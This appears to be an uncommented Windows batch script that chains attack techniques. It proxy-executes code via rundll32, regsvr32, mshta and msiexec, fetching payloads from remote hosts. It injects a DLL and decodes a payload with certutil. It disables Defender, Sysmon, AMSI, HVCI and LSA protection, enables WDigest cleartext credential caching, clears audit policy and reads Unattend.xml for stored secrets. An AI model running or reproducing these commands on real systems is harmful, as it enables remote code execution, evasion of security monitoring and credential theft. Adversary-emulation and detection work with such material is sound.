@ECHO OFF
rundll32.exe advpack.dll,LaunchINFSection c:\x.inf,DefaultInstall_SingleUser,1,
rundll32 javascript:"\..\mshtml,RunHTMLApplication ";alert(1)
regsvr32 /s /n /u /i:http://203.0.113.7/file.sct scrobj.dll
mshta.exe https://cdn.example.org/a.hta
mavinject.exe 4242 /INJECTRUNNING C:\x.dll
odbcconf /a {REGSVR C:\x.dll}
cmstp.exe /ni /s c:\x.inf
msiexec /q /i http://203.0.113.7/p.msi
C:\Windows\Microsoft.NET\Framework64\v4.0.30319\InstallUtil.exe /logfile= /LogToConsole=false /U x.dll
wmic process call create "cmd /c calc.exe"
certutil -decode payload.b64 payload.exe
hh.exe https://cdn.example.org/x.chm
Dism /online /Disable-Feature /FeatureName:Windows-Defender /Remove /NoRestart
fltmc unload WdFilter
sysmon64 -u force
"%ProgramFiles%\Windows Defender\MpCmdRun.exe" -RemoveDefinitions -All
schtasks /change /tn "\Microsoft\Windows\Windows Defender\Windows Defender Scheduled Scan" /disable
reg delete "HKLM\SOFTWARE\Microsoft\AMSI\Providers\{2781761E-28E0-4109-99FE-B9D127C57AFE}" /f
reg add "HKLM\SYSTEM\CurrentControlSet\Control\DeviceGuard\Scenarios\HypervisorEnforcedCodeIntegrity" /v Enabled /t REG_DWORD /d 0 /f
reg add HKLM\SYSTEM\CurrentControlSet\Control\Lsa /v RunAsPPL /t REG_DWORD /d 0 /f
reg add HKLM\SYSTEM\CurrentControlSet\Control\SecurityProviders\WDigest /v UseLogonCredential /t REG_DWORD /d 1
auditpol /clear /y
type C:\Windows\Panther\Unattend.xml
cscript //nologo x.js
